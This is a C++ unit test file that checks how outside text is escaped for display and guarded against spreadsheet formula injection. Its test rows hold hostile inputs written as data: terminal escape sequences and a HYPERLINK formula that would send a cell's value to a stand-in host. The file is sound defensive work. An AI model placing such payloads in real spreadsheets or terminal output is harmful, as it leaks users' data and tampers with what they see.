// Outside text as it is shown: control characters and bytes that are no UTF-8 escaped,
// the rest of UTF-8 kept, and the formula guard of a spreadsheet's cell.
#include <gtest/gtest.h>

#include "base/OutsideText.h"

namespace lumbra {

namespace {

// The texts are std::string because the nul row holds a zero byte inside; name is what a failed
// row prints.
struct Case {
    const char* name;
    std::string in;
    std::string out;
};

TEST(OutsideText, EscapesControlsAndBytesThatAreNoUtf8) {
    // A valid C1 character is escaped by its code point: C2 9B is U+009B and becomes the single
    // \x9B, the same text as for the lone byte 9B. Invalid sequences are escaped byte by byte, so
    // E0 80 AF gives three escapes, and in the cut sequence the x after E2 82 survives.
    const Case table[] = {
        {"plain", "FT2ABC01", "FT2ABC01"},
        {"empty", "", ""},
        {"escape sequence", "A\x1B[2J\x1B]0;title\x07", "A\\x1B[2J\\x1B]0;title\\x07"},
        {"line ends and tab", "a\r\nb\tc", "a\\x0D\\x0Ab\\x09c"},
        {"nul", std::string("a\0b", 3), "a\\x00b"},
        {"C0 ends and DEL", "\x01\x1F\x7F", "\\x01\\x1F\\x7F"},
        {"C1 as UTF-8 (CSI, first, last)",
         "\xC2\x9B"
         "31m\xC2\x80\xC2\x9F",
         "\\x9B31m\\x80\\x9F"},
        {"first character after C1 kept", "\xC2\xA0\xC3\xBC", "\xC2\xA0\xC3\xBC"},
        {"two to four bytes kept",
         "Gr\xC3\xBC\xC3\x9F"
         "e \xE2\x82\xAC \xF0\x9F\x98\x80",
         "Gr\xC3\xBC\xC3\x9F"
         "e \xE2\x82\xAC \xF0\x9F\x98\x80"},
        {"lone C1 byte",
         "a\x9B"
         "1m",
         "a\\x9B1m"},
        {"lone lead byte", "\xC3", "\\xC3"},
        {"cut sequence", "\xE2\x82x", "\\xE2\\x82x"},
        {"overlong", "\xC0\xAF\xE0\x80\xAF", "\\xC0\\xAF\\xE0\\x80\\xAF"},
        {"surrogate", "\xED\xA0\x80", "\\xED\\xA0\\x80"},
        {"above U+10FFFF", "\xF4\x90\x80\x80", "\\xF4\\x90\\x80\\x80"},
        {"never a lead byte", "\xFF\xFE", "\\xFF\\xFE"},
        {"device path", "\\\\.\\COM10", "\\\\.\\COM10"},
        {"backslash kept", "\\x1B", "\\x1B"},
        {"backslash before an escape", "\\\x1B", "\\\\x1B"},
        {"markup kept", "<b>PASSED</b>", "<b>PASSED</b>"},
    };
    // The second comparison depends on the backslash being kept. If it were doubled, the output
    // \x1B would grow to \\x1B on the next pass. The price is that a real escape byte and the four
    // typed characters \x1B look the same once shown.
    for (const Case& row : table) {
        EXPECT_EQ(shownText(row.in), row.out) << row.name;
        // Shown again (the updater's lines in the station), it stays as it is.
        EXPECT_EQ(shownText(row.out), row.out) << row.name;
    }
}

TEST(OutsideText, SpreadsheetCellStartsWithAQuoteWhereAFormulaWould) {
    // The quote depends on the first character of the raw text. A leading tab is written as \x09,
    // so the escaped text starts with a backslash, yet the cell still gets its quote. A space
    // before the equals sign or an equals sign further in adds none.
    const Case table[] = {
        {"formula", "=HYPERLINK(\"http://x/?\"&A1,\"y\")", "'=HYPERLINK(\"http://x/?\"&A1,\"y\")"},
        {"plus", "+1+1", "'+1+1"},
        {"minus", "-2+3", "'-2+3"},
        {"at", "@SUM(A1)", "'@SUM(A1)"},
        {"tab", "\t=1", "'\\x09=1"},
        {"carriage return", "\r=1", "'\\x0D=1"},
        {"inside only", "FT=1", "FT=1"},
        {"space first", " =1", " =1"},
        {"empty", "", ""},
        {"controls escaped", "A\x1B", "A\\x1B"},
    };
    // The rows also pin that escaping still happens behind the quote and in cells that get no
    // quote.
    for (const Case& row : table)
        EXPECT_EQ(spreadsheetText(row.in), row.out) << row.name;
}

} // namespace

} // namespace lumbra
